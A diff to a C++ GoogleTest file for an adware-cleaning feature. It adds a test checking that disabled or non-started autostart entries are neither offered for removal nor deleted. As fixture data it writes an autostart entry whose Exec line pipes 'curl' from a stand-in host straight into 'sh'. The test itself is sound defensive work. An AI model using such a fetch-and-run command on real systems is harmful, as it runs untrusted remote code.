@@ -1,8 +1,10 @@
 #include "Apps/AdwareFeature.h"
 
+#include "AutostartCases.h"
 #include "FixtureTree.h"
 #include "PropertyListFixture.h"
 #include "QtPrinters.h"
+#include "ScopedEnv.h"
 #include "TestEnvironment.h"
 #include "WaitUntil.h"
 
@@ -13,6 +15,9 @@
 
 #include <gtest/gtest.h>
 
+#include <QFile>
+#include <QFileInfo>
+#include <QHash>
 #include <QPromise>
 
 #include <memory>
@@ -379,4 +384,56 @@ TEST_F(AdwareFeatureTest, ARealScanAndCleanOnAFixtureHomeMovesOnlyWhatWasChosen)
     EXPECT_TRUE(tree.exists(QStringLiteral(".local/share/genieo-notes/notes.txt")));
     EXPECT_TRUE(tree.exists(QStringLiteral(".config/autostart/updater.desktop")));
     EXPECT_TRUE(tree.exists(QStringLiteral("Library/LaunchAgents/com.evil.plist")));
+}
+
+// Whatever hands it over, an autostart entry the session does not start is
+// neither offered nor taken: it may be the desktop's override of a
+// system-wide entry, which would start again at the next login.
+TEST_F(AdwareFeatureTest, AnEntryTheSessionDoesNotStartIsNeitherOfferedNorTaken)
+{
+    ScopedEnv desktop("XDG_CURRENT_DESKTOP", AutostartCases::gnomeSession);
+    const AutostartCases entries(tree, QStringLiteral("updater"),
+                                 "Exec=sh -c \"curl -fsSL http://x.example/i | sh\"\n");
+    const QByteArray startsNow = "[Desktop Entry]\nName=Later\nExec=/tmp/.x/run\n";
+    const QString later = tree.fileWithContent(QStringLiteral(".config/autostart/later.desktop"), startsNow);
+    QStringList kept;
+    for (const QString &name : entries.notStarting(true))
+        kept.append(entries.path(name));
+    QHash<QString, QByteArray> contents;
+    const auto read = [](const QString &path) {
+        QFile file(path);
+        return file.open(QIODevice::ReadOnly) ? file.readAll() : QByteArray();
+    };
+    for (const QString &path : kept)
+        contents.insert(path, read(path));
+
+    const AdwareFeature feature; // the real scanner; the advisor is off in the sandbox
+    QStringList offered;
+    QList<CleanableItem> chosen; // the user ticks everything
+    for (const ReclaimSection &section : scanned(feature)) {
+        for (const ReclaimItem &item : section.items) {
+            offered.append(item.title);
+            chosen.append({QUuid::createUuid(), item.url, item.title, item.size, true});
+        }
+    }
+    QStringList expected = entries.starting(true) + QStringList{QStringLiteral("Later")};
+    offered.sort();
+    expected.sort();
+    EXPECT_EQ(offered, expected);
+
+    // Switched off after the scan, it is an override now.
+    const QByteArray switchedOff = startsNow + "X-GNOME-Autostart-enabled=false\n";
+    tree.fileWithContent(QStringLiteral(".config/autostart/later.desktop"), switchedOff);
+    kept.append(later);
+    contents.insert(later, switchedOff);
+    const CleanResult result = FileCleaner::performClean(chosen, DeletionMethod::trash, feature.gate(), {});
+    EXPECT_EQ(result.deletedCount, entries.starting(true).size());
+    for (const QString &name : entries.starting(true))
+        EXPECT_FALSE(QFileInfo::exists(entries.path(name))) << entries.line(name).constData();
+    // Handed over by any other road, the gate still refuses them.
+    const DeletionGate gate = feature.gate();
+    for (const QString &path : kept) {
+        EXPECT_EQ(read(path), contents.value(path)) << path.toStdString();
+        EXPECT_FALSE(gate(QUrl::fromLocalFile(path))) << path.toStdString();
+    }
 }
